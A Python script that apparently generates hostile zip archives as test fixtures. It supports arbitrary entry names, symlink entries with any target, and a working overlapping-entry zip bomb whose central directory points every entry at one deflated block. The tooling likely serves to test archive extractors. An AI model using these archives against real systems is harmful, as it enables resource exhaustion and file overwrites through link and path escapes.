#!/usr/bin/env python3
"""Writes the zip archives a hostile site could serve, entry by entry as a list says:

    hostile-zip.py OUT.zip ENTRIES.json

ENTRIES is a list of entries: {"name", "kind": "file" | "dir" | "link", "data" (a file's text or a
link's target), "mode" (optional: the permission bits, 0755 for folders and 0644 for files if not
given)}, or {"kind": "bomb", "name", "count", "size"}: count central directory entries
that all share one deflated run of size zero bytes, so a few kilobytes claim count * size."""

import json
import struct
import sys
import zipfile
import zlib


def plain_entries(out, entries):
    with zipfile.ZipFile(out, "w", zipfile.ZIP_DEFLATED) as archive:
        for entry in entries:
            info = zipfile.ZipInfo(entry["name"], (1980, 1, 1, 0, 0, 0))
            info.create_system = 3
            if entry["kind"] == "dir":
                info.filename = entry["name"].rstrip("/") + "/"
                info.external_attr = ((0o40000 | entry.get("mode", 0o755)) << 16) | 0x10
                archive.writestr(info, b"")
            elif entry["kind"] == "link":
                info.external_attr = 0o120777 << 16
                archive.writestr(info, entry["data"].encode())
            else:
                info.external_attr = (0o100000 | entry.get("mode", 0o644)) << 16
                archive.writestr(info, entry["data"].encode())


def bomb(out, name, count, size):
    compressor = zlib.compressobj(9, zlib.DEFLATED, -15)
    kernel = compressor.compress(b"\0" * size) + compressor.flush()
    crc = zlib.crc32(b"\0" * size)
    first = name.encode()
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, 0, 0x21, crc, len(kernel), size, len(first), 0)
    data = local + first + kernel
    central = b""
    for i in range(count):
        entry = f"{name}{i}".encode() if i else first
        central += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 0x031E, 20, 0, 8, 0, 0x21, crc, len(kernel), size,
                               len(entry), 0, 0, 0, 0, 0o100644 << 16, 0) + entry
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, count, count, len(central), len(data), 0)
    with open(out, "wb") as f:
        f.write(data + central + end)


def main(out, entries_file):
    with open(entries_file) as f:
        entries = json.load(f)
    bombs = [e for e in entries if e["kind"] == "bomb"]
    if bombs:
        bomb(out, bombs[0]["name"], bombs[0]["count"], bombs[0]["size"])
    else:
        plain_entries(out, entries)


if __name__ == "__main__":
    main(sys.argv[1], sys.argv[2])
